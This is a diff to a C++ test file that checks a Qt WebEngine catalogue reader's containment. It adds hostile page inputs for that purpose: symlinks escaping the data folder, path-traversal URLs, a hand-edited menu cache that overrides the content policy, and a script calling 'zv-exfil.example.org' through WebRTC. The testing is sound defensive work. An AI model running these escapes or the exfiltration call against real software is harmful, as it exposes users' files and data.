@@ -6,6 +6,12 @@
 // must still work.
 
 #include <gtest/gtest.h>
+#include <net/if.h>
+#include <sched.h>
+#include <sys/ioctl.h>
+#include <sys/mount.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
 #include <QDir>
@@ -21,14 +27,18 @@
 #include <QTimer>
 #include <QUdpSocket>
 #include <QWebEnginePage>
+#include <cstdio>
+#include <cstring>
 #include <filesystem>
 #include <memory>
 
 #include "app/error_box.h"
 #include "app/main_window.h"
 #include "app/reader_application.h"
+#include "app/reader_scheme.h"
 #include "app/reader_shell.h"
 #include "app/web_containment.h"
+#include "catalog/catalog_location.h"
 #include "tests/app/window_test_support.h"
 #include "tests/support/test_catalog.h"
 
@@ -52,12 +62,22 @@ class RecordingBox : public ErrorBox {
   std::vector<QString> texts;
 };
 
-// Whatever reaches 127.0.0.1 on one TCP and one UDP port.
+// Whatever reaches 127.0.0.1 on one TCP and one UDP port, and on the name
+// server's port where this process may listen there (as root, inside the
+// private network that main() makes, whose resolv.conf names 127.0.0.1).
 class Listeners {
  public:
   Listeners() {
     EXPECT_TRUE(tcp_.listen(QHostAddress::LocalHost));
     EXPECT_TRUE(udp_.bind(QHostAddress::LocalHost));
+    if (dns_.bind(QHostAddress::LocalHost, 53)) {
+      QObject::connect(&dns_, &QUdpSocket::readyRead, [this] {
+        while (dns_.hasPendingDatagrams()) {
+          dns_.receiveDatagram();
+          arrivals.push_back(u("dns query"));
+        }
+      });
+    }
     QObject::connect(&tcp_, &QTcpServer::newConnection, [this] {
       while (QTcpSocket* socket = tcp_.nextPendingConnection()) {
         arrivals.push_back(u("tcp connection"));
@@ -81,6 +101,7 @@ class Listeners {
  private:
   QTcpServer tcp_;
   QUdpSocket udp_;
+  QUdpSocket dns_;
 };
 
 // One start of the reader on a data folder of its own: the shipped scripts and
@@ -104,16 +125,33 @@ class ReaderFixture : public ::testing::Test {
   // A file beside the data folder that no page may read.
   QString secretPath() const { return dir_.filePath(u("secret.txt")); }
 
-  // Fills in the listeners' ports, the secret file's URL and the data folder.
+  // A script and a picture beside the data folder that no page may run or
+  // show.
+  QString outsideScript() const { return dir_.filePath(u("outside.js")); }
+  QString outsidePicture() const { return dir_.filePath(u("outside.gif")); }
+
+  // Fills in the listeners' ports, the secret file's URL and path, the
+  // outside script and picture, and the data folder.
   QString resolve(QString html) const {
     return html.replace(u("{PORT}"), QString::number(listeners_.tcpPort()))
         .replace(u("{UDP}"), QString::number(listeners_.udpPort()))
         .replace(u("{SECRET}"), QUrl::fromLocalFile(secretPath()).toString())
+        .replace(u("{SECRET_PATH}"), secretPath())
+        .replace(u("{OUTSIDE_JS}"), outsideScript())
+        .replace(u("{OUTSIDE_GIF}"), outsidePicture())
         .replace(u("{DATA}"), dataFolder());
   }
 
   void makeDataFolder(const QString& prayer, const QString& groupName = u("Second group")) {
     window_test::copyShippedData(dataFolder());
+    // Links inside the folder that lead out of it, and what lies out there.
+    QFile::link(u("/"), dataFolder() + u("root"));
+    QFile::link(outsidePicture(), dataFolder() + u("images/outside.gif"));
+    QFile::link(outsideScript(), dataFolder() + u("outside.js"));
+    ASSERT_TRUE(QFile::copy(dataFolder() + u("images/folder.gif"), outsidePicture()));
+    QFile script(outsideScript());
+    ASSERT_TRUE(script.open(QIODevice::WriteOnly));
+    script.write("document.title = 'outside script ran';");
     const std::filesystem::path build = dir_.filePath(u("build")).toStdString();
     std::filesystem::create_directory(build);
     zelvaran::testing::writeCatalogFile(
@@ -128,10 +166,17 @@ class ReaderFixture : public ::testing::Test {
                               dataFolder() + u("info.dat")));
   }
 
+  // The settings the program finds for a catalogue given on its command line.
+  void startOn(const QString& catalogue) {
+    catalogue_ = catalogue;
+    start();
+  }
+
   // Starts the windows and waits for the start page's first render.
   void start() {
     ReaderOptions options;
     options.appPath = dir_.path().toStdString() + "/";
+    options.catalogSettings = findCatalogSettings(options.appPath, catalogue_.toStdString());
     options.startWaitMs = 0;
     options.renderDelayMs = 20;
     options.openWebLink = [this](const std::string& url) {
@@ -169,6 +214,7 @@ class ReaderFixture : public ::testing::Test {
   }
 
   QTemporaryDir dir_;
+  QString catalogue_;  // as given on the command line; empty: the data folder's
   Listeners listeners_;
   RecordingBox box_;
   std::unique_ptr<ReaderShell> shell_;
@@ -239,6 +285,20 @@ const Attack kAttacks[] = {
      nullptr, "#zv-click", nullptr},
     {"BaseTurnsReaderLinksToAWebSite", "<a id=zv-click href=\"?id=20\">reader link</a>",
      "<base href=\"http://127.0.0.1:{PORT}/\">", "#zv-click", nullptr},
+    {"FormWithATargetToAWebSite",
+     "<form target=_blank action=\"http://127.0.0.1:{PORT}/form-blank\"><input name=q value=1>"
+     "<input id=zv-click type=submit value=go></form>",
+     nullptr, "#zv-click", nullptr},
+    {"LinksInTheFolderLeadingOutOfIt",
+     "<img class=zv-outside src=\"{DATA}root{OUTSIDE_GIF}\">"
+     "<img class=zv-outside src=\"{DATA}images/outside.gif\">"
+     "<script src=\"{DATA}root{OUTSIDE_JS}\"></script><script src=\"{DATA}outside.js\"></script>"
+     "<script src=\"{DATA}root/etc/hostname\"></script>",
+     nullptr, nullptr, nullptr},
+    {"PathsOutsideTheFolders",
+     "<img class=zv-outside src=\"{OUTSIDE_GIF}\"><script src=\"{OUTSIDE_JS}\"></script>"
+     "<a id=zv-click href=\"{SECRET_PATH}\">a file</a>",
+     nullptr, "#zv-click", nullptr},
 };
 
 void PrintTo(const Attack& attack, std::ostream* out) { *out << attack.name; }
@@ -265,11 +325,16 @@ TEST_P(AttackWindowTest, ReachesNothingBeyondThePage) {
                             "documentElement.innerText}catch(e){}}return t})()"))
                            .toString();
   EXPECT_FALSE(seen.contains(kSecret)) << "the page shows the secret";
+  EXPECT_EQ(js(u("[].filter.call(document.querySelectorAll('img.zv-outside'),"
+                 "function(i){return i.naturalWidth>0}).length"))
+                .toInt(),
+            0)
+      << "a picture from outside the folders shows";
   // The view never left the page file.
   for (const QUrl& url : shownUrls_) {
-    EXPECT_EQ(url.toLocalFile(), pageFile()) << url.toString().toStdString();
+    EXPECT_EQ(localPathOf(url), pageFile()) << url.toString().toStdString();
   }
-  EXPECT_EQ(view().url().toLocalFile(), pageFile());
+  EXPECT_EQ(localPathOf(view().url()), pageFile());
   // Without a click nothing loaded the page again.
   if (!attack.click) {
     EXPECT_EQ(renders_, 1);
@@ -319,7 +384,8 @@ TEST_F(ContainedWindowTest, MenuLinksHighlightsAndCatalogueFormattingStillWork) 
   EXPECT_EQ(js(u("document.getElementById('Menu1').getAttribute('data-c-ready')")).toString(),
             u("1"));
   EXPECT_TRUE(computed("#Menu1 > li > a", "backgroundImage")
-                  .contains(QUrl::fromLocalFile(dataFolder()).toString() + u("images/bullet.gif")));
+                  .contains(toReaderUrl(QUrl::fromLocalFile(dataFolder())).toString() +
+                            u("images/bullet.gif")));
   EXPECT_TRUE(js(u("(function(){var e=new MouseEvent('contextmenu',{bubbles:true,cancelable:true});"
                    "document.body.dispatchEvent(e);return e.defaultPrevented})()"))
                   .toBool());
@@ -342,7 +408,8 @@ TEST_F(ContainedWindowTest, MenuLinksHighlightsAndCatalogueFormattingStillWork) 
   int before = renders_;
   click(flyOut + u(" > li > a"));
   waitForRender(before);
-  EXPECT_EQ(view().url().toString(), QUrl::fromLocalFile(pageFile()).toString() + u("?id=21"));
+  EXPECT_EQ(toFileUrl(view().url()).toString(),
+            QUrl::fromLocalFile(pageFile()).toString() + u("?id=21"));
   EXPECT_TRUE(js(u("document.getElementById('page_content').innerText"))
                   .toString()
                   .contains(u("A prayer of the sub group")));
@@ -362,9 +429,99 @@ TEST_F(ContainedWindowTest, MenuLinksHighlightsAndCatalogueFormattingStillWork) 
   EXPECT_TRUE(listeners_.arrivals.empty());
 }
 
+// A catalogue handed out as a folder brings its catalogue and nothing that
+// runs: its own menu scripts are not the pages' scripts, and no page has
+// peer connections (which reach any address and ask for names whatever the
+// page's policy says) or media devices.
+TEST_F(ContainedWindowTest, ACatalogueFolderBringsNoScriptsAndPagesHaveNoPeerConnections) {
+  makeDataFolder(u("plain"));
+  const QString shelf = dir_.filePath(u("shelf/"));
+  ASSERT_TRUE(QDir().mkpath(shelf));
+  ASSERT_TRUE(QFile::copy(dataFolder() + u("info.dat"), shelf + u("info.dat")));
+  for (const char* name : {"c_config.js", "c_smartmenus.js"}) {
+    QFile script(shelf + u(name));
+    ASSERT_TRUE(script.open(QIODevice::WriteOnly));
+    script.write(
+        resolve(u("document.title = 'catalogue script ran';"
+                  "var p = new RTCPeerConnection({iceServers: [{urls: "
+                  "'stun:127.0.0.1:{UDP}'}, {urls: 'stun:zv-exfil.example.org:3478'}]});"
+                  "p.createDataChannel('d');"
+                  "p.createOffer().then(function (o) { return p.setLocalDescription(o); });"))
+            .toUtf8());
+  }
+  startOn(shelf);
+  pause(kSettleMs);
+
+  EXPECT_EQ(view().title(), kTitle);
+  EXPECT_EQ(js(u("document.getElementById('Menu1').getAttribute('data-c-ready')")).toString(),
+            u("1"))
+      << "the program's own menu scripts ran";
+  EXPECT_EQ(js(u("[typeof RTCPeerConnection, typeof webkitRTCPeerConnection, typeof "
+                 "RTCDataChannel, typeof navigator.mediaDevices, typeof MediaStream].join()"))
+                .toString(),
+            u("undefined,undefined,undefined,undefined,undefined"));
+  // Nothing of the page can bring them back.
+  EXPECT_EQ(js(u("(function(){try{delete window.RTCPeerConnection}catch(e){}"
+                 "return typeof RTCPeerConnection})()"))
+                .toString(),
+            u("undefined"));
+  EXPECT_TRUE(listeners_.arrivals.empty()) << listeners_.arrivals.front().toStdString();
+}
+
+// A menu cache edited by hand cannot switch the policy off: a policy text of
+// its own (here in a comment and in a permissive policy), a script before its
+// head and the catalogue's event handlers run nothing.
+TEST_F(ContainedWindowTest, AHandEditedMenuCacheCannotSwitchThePolicyOff) {
+  makeDataFolder(u("<img src=x onerror=\"document.title='inline handler ran'\">"));
+  start();  // writes the menu cache
+  shell_.reset();
+  renders_ = 0;
+  QFile cache(dataFolder() + u("_M.html"));
+  ASSERT_TRUE(cache.open(QIODevice::ReadOnly));
+  QString page = QString::fromUtf8(cache.readAll());
+  cache.close();
+  const qsizetype policy = page.indexOf(u("<META HTTP-EQUIV=\"Content-Security-Policy\""));
+  ASSERT_GE(policy, 0);
+  page.replace(policy, page.indexOf(u(">"), policy) + 1 - policy,
+               u("<meta http-equiv=\"Content-Security-Policy\" content=\"script-src * "
+                 "'unsafe-inline'\"><script>document.title='inline script in menu ran'</script>"));
+  page.prepend(
+      u("<!-- Content-Security-Policy --><script>document.title='script before head "
+        "ran'</script>"));
+  ASSERT_TRUE(cache.open(QIODevice::WriteOnly | QIODevice::Truncate));
+  cache.write(page.toUtf8());
+  cache.close();
+
+  start();
+  pause(kSettleMs);
+  EXPECT_EQ(view().title(), kTitle);
+  EXPECT_EQ(js(u("document.getElementById('Menu1').getAttribute('data-c-ready')")).toString(),
+            u("1"));
+  EXPECT_TRUE(listeners_.arrivals.empty());
+}
+
+// A tree far deeper than anyone browses starts like any other: the menu
+// shows its first levels.
+TEST_F(ContainedWindowTest, AVeryDeepTreeShowsItsStartPage) {
+  window_test::copyShippedData(dataFolder());
+  const std::filesystem::path build = dir_.filePath(u("build")).toStdString();
+  std::filesystem::create_directory(build);
+  std::vector<testing::TestGroup> chain;
+  constexpr int kDepth = 100000;
+  for (int id = 1; id <= kDepth; ++id) chain.push_back({id, id - 1, "g" + std::to_string(id), 1});
+  zelvaran::testing::writeCatalogFile(build, chain, {{1, 7, "zvword of the start group", "t", 1}});
+  ASSERT_TRUE(QFile::rename(QString::fromStdString((build / "catalog.sqlite").string()),
+                            dataFolder() + u("info.dat")));
+  start();
+  EXPECT_TRUE(js(u("document.getElementById('page_content').innerText"))
+                  .toString()
+                  .contains(u("zvword of the start group")));
+  EXPECT_EQ(js(u("document.querySelectorAll('#Menu1 li').length")).toInt(), 32);
+}
+
 // The rules themselves, without a browser.
-TEST(ContainmentRules, RequestsReachOnlyTheDataFolderAndThePageFile) {
-  const ContainedPlaces places(u("/x/data"), u("/run/zv/mTemp.html"));
+TEST(ContainmentRules, RequestsReachOnlyTheProgramsFilesThePageAndCataloguePictures) {
+  const ContainedPlaces places(u("/x/data"), u("/c"), u("/run/zv/mTemp-1.html"));
   using Info = QWebEngineUrlRequestInfo;
   struct Case {
     const char* url;
@@ -373,48 +530,100 @@ TEST(ContainmentRules, RequestsReachOnlyTheDataFolderAndThePageFile) {
     bool allowed;
   };
   for (const Case& c : {
-           Case{"file:///run/zv/mTemp.html?id=5?page=2", Info::ResourceTypeMainFrame,
+           Case{"zelvaran://reader/run/zv/mTemp-1.html?id=5?page=2", Info::ResourceTypeMainFrame,
                 Info::NavigationTypeLink, true},
-           Case{"file:///x/data/_M.html", Info::ResourceTypeMainFrame, Info::NavigationTypeLink,
-                false},
-           Case{"file:///tmp/other.svg?id=7", Info::ResourceTypeMainFrame,
+           Case{"zelvaran://reader/x/data/_M.html", Info::ResourceTypeMainFrame,
+                Info::NavigationTypeLink, false},
+           Case{"zelvaran://reader/tmp/other.html?id=7", Info::ResourceTypeMainFrame,
                 Info::NavigationTypeTyped, true},
-           Case{"file:///run/zv/mTemp.html", Info::ResourceTypeSubFrame, Info::NavigationTypeLink,
-                false},
-           Case{"file:///x/data/c_config.js", Info::ResourceTypeScript, Info::NavigationTypeOther,
-                true},
-           Case{"file:///x/data/images/evil.js", Info::ResourceTypeScript,
-                Info::NavigationTypeOther, false},
-           Case{"file:///x/data/../secret.js", Info::ResourceTypeScript, Info::NavigationTypeOther,
-                false},
-           Case{"file:///x/data/%2e%2e/secret.js", Info::ResourceTypeScript,
-                Info::NavigationTypeOther, false},
-           Case{"file:///x/database.js", Info::ResourceTypeScript, Info::NavigationTypeOther,
-                false},
-           Case{"file:///x/data/images/folder.gif", Info::ResourceTypeImage,
+           Case{"file:///run/zv/mTemp-1.html", Info::ResourceTypeMainFrame,
+                Info::NavigationTypeTyped, false},
+           Case{"zelvaran://reader/run/zv/mTemp-1.html", Info::ResourceTypeSubFrame,
+                Info::NavigationTypeLink, false},
+           Case{"zelvaran://reader/x/data/c_config.js", Info::ResourceTypeScript,
                 Info::NavigationTypeOther, true},
-           Case{"file:///x/data/images/../../../etc/passwd", Info::ResourceTypeImage,
+           Case{"file:///x/data/c_config.js", Info::ResourceTypeScript, Info::NavigationTypeOther,
+                false},
+           Case{"zelvaran://elsewhere/x/data/c_config.js", Info::ResourceTypeScript,
                 Info::NavigationTypeOther, false},
-           Case{"file://host/x/data/images/folder.gif", Info::ResourceTypeImage,
+           Case{"zelvaran://reader/c/c_config.js", Info::ResourceTypeScript,
+                Info::NavigationTypeOther, false},
+           Case{"zelvaran://reader/x/data/images/evil.js", Info::ResourceTypeScript,
+                Info::NavigationTypeOther, false},
+           Case{"zelvaran://reader/x/data/%2e%2e/secret.js", Info::ResourceTypeScript,
+                Info::NavigationTypeOther, false},
+           Case{"zelvaran://reader/x/database.js", Info::ResourceTypeScript,
+                Info::NavigationTypeOther, false},
+           Case{"zelvaran://reader/x/data/images/folder.gif", Info::ResourceTypeImage,
+                Info::NavigationTypeOther, true},
+           Case{"zelvaran://reader/c/pictures/p.PNG", Info::ResourceTypeImage,
+                Info::NavigationTypeOther, true},
+           Case{"zelvaran://reader/c/info.dat", Info::ResourceTypeImage, Info::NavigationTypeOther,
+                false},
+           Case{"zelvaran://reader/c/../etc/a.png", Info::ResourceTypeImage,
+                Info::NavigationTypeOther, false},
+           Case{"zelvaran://reader/c/style.css", Info::ResourceTypeStylesheet,
                 Info::NavigationTypeOther, false},
            Case{"data:image/gif;base64,R0lGODlhAQABAAAAACw=", Info::ResourceTypeImage,
                 Info::NavigationTypeOther, true},
            Case{"http://127.0.0.1/a.gif", Info::ResourceTypeImage, Info::NavigationTypeOther,
                 false},
-           Case{"file:///x/data/info.dat", Info::ResourceTypeXhr, Info::NavigationTypeOther, false},
+           Case{"file:///x/data/images/folder.gif", Info::ResourceTypeImage,
+                Info::NavigationTypeOther, false},
+           Case{"zelvaran://reader/x/data/info.dat", Info::ResourceTypeXhr,
+                Info::NavigationTypeOther, false},
            Case{"ws://127.0.0.1:1/", Info::ResourceTypeWebSocket, Info::NavigationTypeOther, false},
-           Case{"file:///x/data/images/a.gif", Info::ResourceTypePrefetch,
+           Case{"zelvaran://reader/x/data/images/a.gif", Info::ResourceTypePrefetch,
                 Info::NavigationTypeOther, false},
        }) {
     EXPECT_EQ(mayRequest(places, QUrl(u(c.url)), c.type, c.navigation), c.allowed) << c.url;
   }
   // Nothing before the places are known.
-  EXPECT_FALSE(mayRequest(ContainedPlaces(), QUrl(u("file:///x/data/c_config.js")),
+  EXPECT_FALSE(mayRequest(ContainedPlaces(), QUrl(u("zelvaran://reader/x/data/c_config.js")),
                           Info::ResourceTypeScript, Info::NavigationTypeOther));
 }
 
+// What the page server answers with: checked with every link resolved, so a
+// link inside a folder that leads out of it, a FIFO (which would hold up the
+// read) or a file of the catalogue's folder that is no picture get nothing.
+TEST(ContainmentRules, ServedFilesLieInsideTheirFoldersWithLinksResolved) {
+  QTemporaryDir dir;
+  const QString root = dir.path();
+  const auto make = [&](const QString& name) {
+    QDir().mkpath(QFileInfo(root + name).absolutePath());
+    QFile file(root + name);
+    EXPECT_TRUE(file.open(QIODevice::WriteOnly));
+    file.write("x");
+  };
+  for (const char* name :
+       {"/data/c_config.js", "/data/images/a.gif", "/shelf/info.dat", "/shelf/pictures/p.png",
+        "/secret.png", "/secret.js", "/run/page.html"}) {
+    make(u(name));
+  }
+  QFile::link(u("/"), root + u("/shelf/root"));
+  QFile::link(root + u("/secret.png"), root + u("/shelf/out.png"));
+  QFile::link(root + u("/secret.js"), root + u("/data/out.js"));
+  QFile::link(root + u("/shelf/pictures/p.png"), root + u("/shelf/inside.png"));
+  ::mkfifo(QFile::encodeName(root + u("/shelf/fifo.png")).constData(), 0600);
+  const ContainedPlaces places(root + u("/data"), root + u("/shelf"), root + u("/run/page.html"));
+  const auto served = [&](const QString& path) {
+    return places.servableFile(toReaderUrl(QUrl::fromLocalFile(root + path)));
+  };
+  for (const char* name : {"/run/page.html", "/data/c_config.js", "/data/images/a.gif",
+                           "/shelf/pictures/p.png", "/shelf/inside.png"}) {
+    EXPECT_EQ(served(u(name)), QDir::cleanPath(root + u(name))) << name;
+  }
+  for (const QString& name :
+       {u("/shelf/out.png"), u("/data/out.js"), u("/shelf/fifo.png"), u("/shelf/info.dat"),
+        u("/secret.png"), u("/shelf/root") + root + u("/secret.png"), u("/shelf/root/etc/hostname"),
+        u("/data/missing.js")}) {
+    EXPECT_EQ(served(name), QString()) << name.toStdString();
+  }
+  EXPECT_EQ(places.servableFile(QUrl::fromLocalFile(root + u("/run/page.html"))), QString());
+}
+
 TEST(ContainmentRules, NavigationsStayOnThePageFileOrOpenOutside) {
-  const ContainedPlaces places(u("/x/data/"), u("/run/zv/mTemp.html"));
+  const ContainedPlaces places(u("/x/data/"), u("/c"), u("/run/zv/mTemp-1.html"));
   using Page = QWebEnginePage;
   struct Case {
     const char* url;
@@ -423,17 +632,19 @@ TEST(ContainmentRules, NavigationsStayOnThePageFileOrOpenOutside) {
     NavigationVerdict verdict;
   };
   for (const Case& c : {
-           Case{"file:///run/zv/mTemp.html?id=5?backPage=3", Page::NavigationTypeLinkClicked, true,
+           Case{"zelvaran://reader/run/zv/mTemp-1.html?id=5?backPage=3",
+                Page::NavigationTypeLinkClicked, true, NavigationVerdict::Accept},
+           Case{"zelvaran://reader/run/zv/mTemp-1.html?id=5", Page::NavigationTypeRedirect, true,
+                NavigationVerdict::Refuse},
+           Case{"zelvaran://reader/anything/else.html", Page::NavigationTypeTyped, true,
                 NavigationVerdict::Accept},
-           Case{"file:///run/zv/mTemp.html?id=5", Page::NavigationTypeRedirect, true,
+           Case{"zelvaran://reader/run/zv/mTemp-1.html.html", Page::NavigationTypeLinkClicked, true,
                 NavigationVerdict::Refuse},
-           Case{"file:///anything/else.html", Page::NavigationTypeTyped, true,
-                NavigationVerdict::Accept},
-           Case{"file:///run/zv/mTemp.html.html", Page::NavigationTypeLinkClicked, true,
+           Case{"file:///run/zv/mTemp-1.html", Page::NavigationTypeLinkClicked, true,
                 NavigationVerdict::Refuse},
-           Case{"file:///x/data/_M.html", Page::NavigationTypeLinkClicked, true,
+           Case{"zelvaran://reader/x/data/_M.html", Page::NavigationTypeLinkClicked, true,
                 NavigationVerdict::Refuse},
-           Case{"file:///run/zv/mTemp.html", Page::NavigationTypeLinkClicked, false,
+           Case{"zelvaran://reader/run/zv/mTemp-1.html", Page::NavigationTypeLinkClicked, false,
                 NavigationVerdict::Refuse},
            Case{"https://example.org/", Page::NavigationTypeLinkClicked, true,
                 NavigationVerdict::OpenOutside},
@@ -457,9 +668,39 @@ TEST(ContainmentRules, NavigationsStayOnThePageFileOrOpenOutside) {
 }  // namespace
 }  // namespace zelvaran
 
+namespace {
+
+// As root, the attacks run in a network of their own with nothing but a
+// loopback interface, and with a resolv.conf that names 127.0.0.1, so that
+// the listeners hear whatever leaves the program, name look-ups included.
+// Called before any thread starts. False when the system does not allow it.
+bool enterPrivateNetwork(const QString& resolvConf) {
+  if (::geteuid() != 0 || ::unshare(CLONE_NEWNET | CLONE_NEWNS) != 0) return false;
+  const int fd = ::socket(AF_INET, SOCK_DGRAM, 0);
+  ifreq loopback{};
+  std::strncpy(loopback.ifr_name, "lo", IFNAMSIZ - 1);
+  const bool up = fd >= 0 && ::ioctl(fd, SIOCGIFFLAGS, &loopback) == 0 &&
+                  (loopback.ifr_flags |= IFF_UP | IFF_RUNNING, true) &&
+                  ::ioctl(fd, SIOCSIFFLAGS, &loopback) == 0;
+  if (fd >= 0) ::close(fd);
+  QFile file(resolvConf);
+  return up && file.open(QIODevice::WriteOnly) && file.write("nameserver 127.0.0.1\n") > 0 &&
+         (file.close(), true) &&
+         ::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) == 0 &&
+         ::mount(QFile::encodeName(resolvConf).constData(), "/etc/resolv.conf", nullptr, MS_BIND,
+                 nullptr) == 0;
+}
+
+}  // namespace
+
 int main(int argc, char** argv) {
   ::testing::InitGoogleTest(&argc, argv);
   if (::testing::GTEST_FLAG(list_tests)) return RUN_ALL_TESTS();
+
+  QTemporaryDir network;
+  if (!enterPrivateNetwork(network.filePath(QStringLiteral("resolv.conf")))) {
+    std::fputs("containment_test: no private network; name look-ups are not watched\n", stderr);
+  }
 
   // Each test process gets its own runtime directory (the page file).
   QTemporaryDir runtime;
